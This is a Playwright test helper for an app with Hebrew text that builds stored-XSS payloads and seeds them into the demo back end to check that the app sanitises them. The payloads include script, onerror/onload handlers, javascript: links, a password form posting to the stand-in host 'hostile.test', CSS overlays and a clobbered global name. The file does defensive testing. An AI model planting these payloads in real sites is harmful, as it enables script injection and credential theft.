import type { Locator, Page } from '@playwright/test';
import { DEMO } from '../../server/seed';
import { expect, type Backend } from '../fixtures';

/** The page flag a payload sets when it runs. */
const FLAG = '__pwned';

/** Where the payloads' forms and pictures lead: no request may reach it. */
const OUTSIDE = 'hostile.test';
/** The word every address, name and style of the payloads carries, so that a survivor is found. */
const MARK = 'hostile';

/**
 * Script in every form the back end could smuggle it (an image's error handler, a script
 * element, a javascript: link, an SVG load handler), and markup that needs no script: a form
 * with a password field, a style element and a style attribute that restyle or cover the app,
 * outside pictures in every form (src, srcset, poster, CSS url()), names that would stand for
 * globals of the page and links of other schemes. `label` tells which text carried the payload.
 */
export function payload(label: string): string {
  const run = `window.${FLAG}='${label}'`;
  return (
    `<b>${label}</b><img src=x onerror="${run}"><script>${run}</script>` +
    `<a href="javascript:${run}">קישור</a><svg onload="${run}"><circle r="2"></circle></svg>` +
    `<form action="https://${OUTSIDE}/form/${label}" method="post"><input type="password" name="${MARK}-password">` +
    `<button formaction="https://${OUTSIDE}/button/${label}">שלח</button></form>` +
    `<style>/* ${MARK} */ ion-app { filter: invert(1) } .bottom-bar { display: none }</style>` +
    `<div style="position:fixed;inset:0;z-index:99999;background:url(https://${OUTSIDE}/css/${label})">${MARK}-cover</div>` +
    `<img src="http://${OUTSIDE}/src/${label}"><img srcset="https://${OUTSIDE}/srcset/${label} 2x">` +
    `<video poster="https://${OUTSIDE}/poster/${label}"></video><img src="named.png" name="androidBridge"><span id="androidBridge"></span>` +
    `<a href="whatsapp://send?text=${MARK}">w</a><a href="intent://${MARK}#Intent;end">i</a><a href="data:text/html,${MARK}">d</a>`
  );
}

const outside = new WeakMap<Page, string[]>();

/** Records, and refuses, every request of the page to the payloads' outside address. */
export async function watchOutside(page: Page): Promise<void> {
  const seen: string[] = [];
  outside.set(page, seen);
  await page.route(`**://${OUTSIDE}/**`, (route) => {
    seen.push(route.request().url());
    return route.abort();
  });
}

/** A piece of the payload that only shows when the text is shown as text. */
export const LITERAL = '<img src=x onerror=';

/** A payload for a web address or a picture location: what a link or an image would run. */
export const scriptUrl = (label: string) => `javascript:window.${FLAG}='${label}'`;
const attributeBreak = (label: string) => `x" onerror="window.${FLAG}='${label}'`;

/**
 * No payload ran, and the page holds nothing of one that could still act: no script, no form,
 * password field, style, outside address, other-scheme link or global-standing name of the
 * markup; the app looks as it did, asked nothing of the outside address, and still knows its platform.
 */
export async function expectInert(page: Page): Promise<void> {
  await page.waitForTimeout(300); // image error handlers fire once the broken image has failed
  expect(await page.evaluate((flag) => (window as unknown as Record<string, unknown>)[flag], FLAG), 'payload ran').toBeUndefined();
  const active = await page.evaluate((mark) => {
    const found: string[] = [];
    const visit = (root: Document | ShadowRoot) => {
      for (const el of root.querySelectorAll('*')) {
        for (const attr of el.attributes) {
          if (/^on/i.test(attr.name)) found.push(`${el.tagName} ${attr.name}`);
          if (/^(href|src|xlink:href|action|formaction)$/i.test(attr.name) && /^\s*javascript:/i.test(attr.value)) {
            found.push(`${el.tagName} ${attr.name}=${attr.value}`);
          }
          // the payloads' addresses, names and styles all carry the mark
          if (/^(href|src|srcset|poster|action|formaction|style|name|id|background)$/i.test(attr.name) && attr.value.includes(mark)) {
            found.push(`${el.tagName} ${attr.name}=${attr.value}`);
          }
          if (/^(name|id)$/i.test(attr.name) && attr.value === 'androidBridge') found.push(`${el.tagName} ${attr.name}=androidBridge`);
        }
        if (el.tagName === 'SCRIPT' && el.closest('body')) found.push('SCRIPT in body');
        if (el.tagName === 'STYLE' && el.textContent?.includes(mark)) found.push('STYLE of the markup');
        if (el.textContent === `${mark}-cover` && getComputedStyle(el).position !== 'static') found.push('cover of the markup');
        if (el.shadowRoot) visit(el.shadowRoot);
      }
    };
    visit(document);
    return found;
  }, MARK);
  expect(active, 'active content in the page').toEqual([]);
  const look = await page.evaluate(() => ({
    filter: getComputedStyle(document.querySelector('ion-app')!).filter,
    platform: (window as unknown as { Capacitor?: { getPlatform(): string } }).Capacitor?.getPlatform(),
    bridge: 'androidBridge' in window,
  }));
  expect(look, "the app's look and platform").toEqual({ filter: 'none', platform: 'web', bridge: false });
  expect(outside.get(page) ?? [], 'requests to the outside address').toEqual([]);
}

/** Markup shown sanitised: the harmless part is drawn, the active parts are gone, its link does nothing. */
export async function expectSanitised(area: Locator, label: string): Promise<void> {
  await expect(area.locator('b', { hasText: label }).first()).toBeVisible();
  await expect(area.locator('script, svg[onload], img[onerror]')).toHaveCount(0);
  // nothing of the markup but text formatting, lists, links, tables and pictures
  await expect(area.locator('form, input, button, select, textarea, style, [style], video, audio, picture, source, [srcset], [poster], svg')).toHaveCount(0);
  const link = area.getByText('קישור', { exact: true }).first();
  // a click that follows the link's address, whatever lies over it
  if (await link.isVisible()) await link.dispatchEvent('click');
  await expectInert(area.page());
}

/** Text shown as text: the markup reads as characters. */
export async function expectLiteral(area: Locator): Promise<void> {
  await expect(area.filter({ hasText: LITERAL }).first()).toBeVisible();
}

const DEMO_STUDIO = Number(DEMO.studios.demo.id);
const OTHER_STUDIO = Number(DEMO.studios.powerfit.id);

/** Fills every text the demo back end sends for the demo studio with payloads. */
export async function poisonStudio(backend: Backend): Promise<void> {
  const studio = DEMO_STUDIO;
  await backend.update('studios', { id: studio }, {
    name: payload('studio-name'),
    short_address: payload('short-address'),
    full_address: payload('full-address'),
    opentext: payload('opentext'),
    email: payload('email'),
    facebook: scriptUrl('facebook'),
    instagram: scriptUrl('instagram'),
    terms_html: payload('terms'),
  });
  await backend.update('studios', { id: OTHER_STUDIO }, { name: payload('other-studio-name') });
  await backend.update('rooms', { studio_id: studio }, { name: payload('room') });
  await backend.update('instructors', { studio_id: studio }, { name: payload('instructor') });
  await backend.update('levels', { studio_id: studio }, { name: payload('level') });
  await backend.update('lessons', { studio_id: studio }, { name: payload('lesson-name'), description: payload('lesson-description') });
  await backend.update('products', { studio_id: studio }, { name: payload('product-name'), description: payload('product-description') });
  await backend.update('subscriptions', { student_id: DEMO.students.ready.id }, { sub_type: payload('sub-type') });
  await backend.update('medical_form_sections', { studio_id: studio }, { sectiontext: payload('section') });
  await backend.update('students', { id: DEMO.students.noHealth.id }, { last_name: payload('last-name') });
  await backend.update('studio_images', { studio_id: studio }, { location: attributeBreak('picture') });
  await backend.update('popup_messages', { studio_id: studio }, { title: payload('popup-title'), body: payload('popup-body'), active: 1 });
  const now = new Date().toISOString().slice(0, 19);
  await backend.insert('alerts', {
    studio_id: studio, student_id: DEMO.students.ready.id, alert_type: payload('alert-type'), alert_msg: payload('alert-text'), html: null, created_at: now,
  });
  await backend.insert('alerts', {
    studio_id: studio, student_id: null, alert_type: payload('alert-type'), alert_msg: payload('alert-title'), html: payload('alert-html'), created_at: now,
  });
}
